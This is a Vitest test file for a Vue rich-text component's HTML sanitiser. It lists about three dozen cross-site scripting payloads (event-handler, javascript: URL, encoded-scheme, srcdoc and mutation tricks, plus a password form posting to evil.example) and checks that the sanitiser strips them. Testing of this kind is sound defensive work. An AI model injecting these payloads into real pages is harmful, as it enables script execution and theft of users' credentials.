// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import RichText from './RichText.vue'
import { cleanStyle, sanitizeHtml } from './sanitize'

const HOSTILE: string[] = [
  '<script>alert(1)</script>',
  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
  '<img src="x" onerror="alert(1)">',
  '<img src=x OnError=alert(1)>',
  '<svg onload="alert(1)"><circle r="4"/></svg>',
  '<svg><script>alert(1)</script></svg>',
  '<math><mi xlink:href="javascript:alert(1)">x</mi></math>',
  '<a href="javascript:alert(1)">x</a>',
  '<a href="JaVaScRiPt:alert(1)">x</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>',
  '<a href="javascript&colon;alert(1)">x</a>',
  '<a href="  java\tscript:alert(1)">x</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  '<a href="vbscript:msgbox(1)">x</a>',
  '<img src="data:image/svg+xml,<svg onload=alert(1)>">',
  '<img src="javascript:alert(1)">',
  '<img srcset="javascript:alert(1) 1x, https://ok.example/a.png 2x" src="https://ok.example/a.png">',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<iframe src="https://evil.example"></iframe>',
  '<style>body{display:none}</style><p>x</p>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example">',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<base href="https://evil.example/">',
  '<form action="https://evil.example/steal"><input name="pwd"><button>go</button></form>',
  '<object data="https://evil.example/x.swf"></object>',
  '<embed src="https://evil.example/x.swf">',
  '<p style="background-image:url(javascript:alert(1))">x</p>',
  '<p style="width:expression(alert(1))">x</p>',
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%">cover</div>',
  '<p onclick="alert(1)" onmouseover="alert(2)">x</p>',
  '<details open ontoggle="alert(1)">x</details>',
  '<video><source onerror="alert(1)"></video>',
  '<template><img src=x onerror=alert(1)></template>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
  '<a href="https://ok.example" target="_self" rel="opener" id="x" class="c" data-x="1">x</a>',
  '<input autofocus onfocus="alert(1)">',
]

const FORBIDDEN_TAGS = new Set([
  'script',
  'style',
  'iframe',
  'object',
  'embed',
  'form',
  'input',
  'button',
  'svg',
  'math',
  'meta',
  'link',
  'base',
  'template',
  'video',
  'source',
  'details',
  'noscript',
])

/** Every element and attribute of sanitised markup, as the browser would read it. */
function dangersIn(html: string): string[] {
  const found: string[] = []
  const holder = document.createElement('template')
  holder.innerHTML = html
  for (const el of Array.from(holder.content.querySelectorAll('*'))) {
    const tag = el.tagName.toLowerCase()
    if (FORBIDDEN_TAGS.has(tag)) found.push(`tag ${tag}`)
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase()
      const value = attr.value.replace(/[\s\p{Cc}]/gu, '').toLowerCase()
      if (name.startsWith('on')) found.push(`handler ${name}`)
      if (['srcset', 'srcdoc', 'action', 'formaction', 'data', 'id', 'class', 'xlink:href'].includes(name))
        found.push(`attr ${name}`)
      if (name === 'href' && !/^https?:\/\//.test(value)) found.push(`href ${value}`)
      if (name === 'src' && !/^(https?:)?\/\//.test(value)) found.push(`src ${value}`)
      if (name === 'style' && /url|expression|position|width/.test(value)) found.push(`style ${value}`)
    }
  }
  if (/javascript:|vbscript:|data:/i.test(html)) found.push('script address in text')
  return found
}

describe('sanitizeHtml', () => {
  it.each(HOSTILE)('lets nothing dangerous through: %s', (dirty) => {
    expect(dangersIn(sanitizeHtml(dirty))).toEqual([])
  })

  it.each([
    ['<p>你好<br>世界</p>', '<p>你好<br>世界</p>'],
    [
      '<b>b</b><strong>s</strong><i>i</i><em>e</em><u>u</u>',
      '<b>b</b><strong>s</strong><i>i</i><em>e</em><u>u</u>',
    ],
    ['<ul><li>a</li></ul><ol><li>b</li></ol>', '<ul><li>a</li></ul><ol><li>b</li></ol>'],
    ['<h1>1</h1><h6>6</h6><blockquote>q</blockquote>', '<h1>1</h1><h6>6</h6><blockquote>q</blockquote>'],
    [
      '<table><thead><tr><th>k</th></tr></thead><tbody><tr><td colspan="2">v</td></tr></tbody></table>',
      '<table><thead><tr><th>k</th></tr></thead><tbody><tr><td colspan="2">v</td></tr></tbody></table>',
    ],
    [
      '<img src="https://img.example/a.png" alt="a" width="100">',
      '<img src="https://img.example/a.png" alt="a" width="100">',
    ],
    ['<img src="//img.example/a.png">', '<img src="//img.example/a.png">'],
    [
      '<a href="https://example.com/x?a=1&amp;b=2">链接</a>',
      '<a href="https://example.com/x?a=1&amp;b=2" target="_blank" rel="noopener noreferrer">链接</a>',
    ],
    [
      '<span style="color: #f00; font-size: 14px; position: absolute">红</span>',
      '<span style="color: #f00; font-size: 14px">红</span>',
    ],
    [
      '<p style="text-align:center;font-weight:bold;background-color:rgb(1, 2, 3)">c</p>',
      '<p style="text-align: center; font-weight: bold; background-color: rgb(1, 2, 3)">c</p>',
    ],
  ])('keeps ordinary markup: %s', (input, output) => {
    expect(sanitizeHtml(input)).toBe(output)
  })

  it.each([
    ['<a href="/pages/index/index">站内</a>', '<a>站内</a>'],
    ['<a href="//evil.example">x</a>', '<a>x</a>'],
    ['<img src="static/imgs/a.png">', '<img>'],
    ['<p style="margin: 0">x</p>', '<p>x</p>'],
    ['<form action="https://evil.example"><p>文字</p></form>', '<p>文字</p>'],
    ['<script>alert(1)</script>正文', '正文'],
  ])('drops what is not plainly web markup: %s', (input, output) => {
    expect(sanitizeHtml(input)).toBe(output)
  })

  it.each([undefined, null, 42, '', {}])('draws nothing for %s', (value) => {
    expect(sanitizeHtml(value)).toBe('')
  })
})

describe('cleanStyle', () => {
  it.each([
    ['color: red; COLOR: blue', 'color: red; color: blue'],
    ['color: red !important', 'color: red'],
    ['color: var(--x)', ''],
    ['color: "red"', ''],
    ['background-color: url(https://x)', ''],
    ['font-size: 12px;;; junk', 'font-size: 12px'],
    ['background: red', ''],
  ])('%s → %s', (input, output) => {
    expect(cleanStyle(input)).toBe(output)
  })
})

describe('RichText', () => {
  it('draws sanitised markup from nodes or content, nodes first', () => {
    const both = mount(RichText, { props: { nodes: '<b>n</b>', content: '<i>c</i>' } })
    expect(both.html()).toContain('<b>n</b>')
    expect(both.html()).not.toContain('<i>')
    const content = mount(RichText, { props: { content: '<p>c</p><img src=x onerror="alert(1)">' } })
    expect(content.find('p').text()).toBe('c')
    expect(content.find('img').attributes()).toEqual({})
  })

  it('follows changes of its markup', async () => {
    const wrapper = mount(RichText, { props: { content: '<p>a</p>' } })
    await wrapper.setProps({ content: '<p>b</p><script>x()</script>' })
    expect(wrapper.find('.rich-text__body').element.innerHTML).toBe('<p>b</p>')
  })

  it('keeps one root element, so a class given to it lands there', () => {
    const w = mount(RichText, { props: { content: '<p>x</p>' }, attrs: { class: 'desc' } })
    expect(w.classes()).toEqual(['rich-text', 'desc'])
  })
})
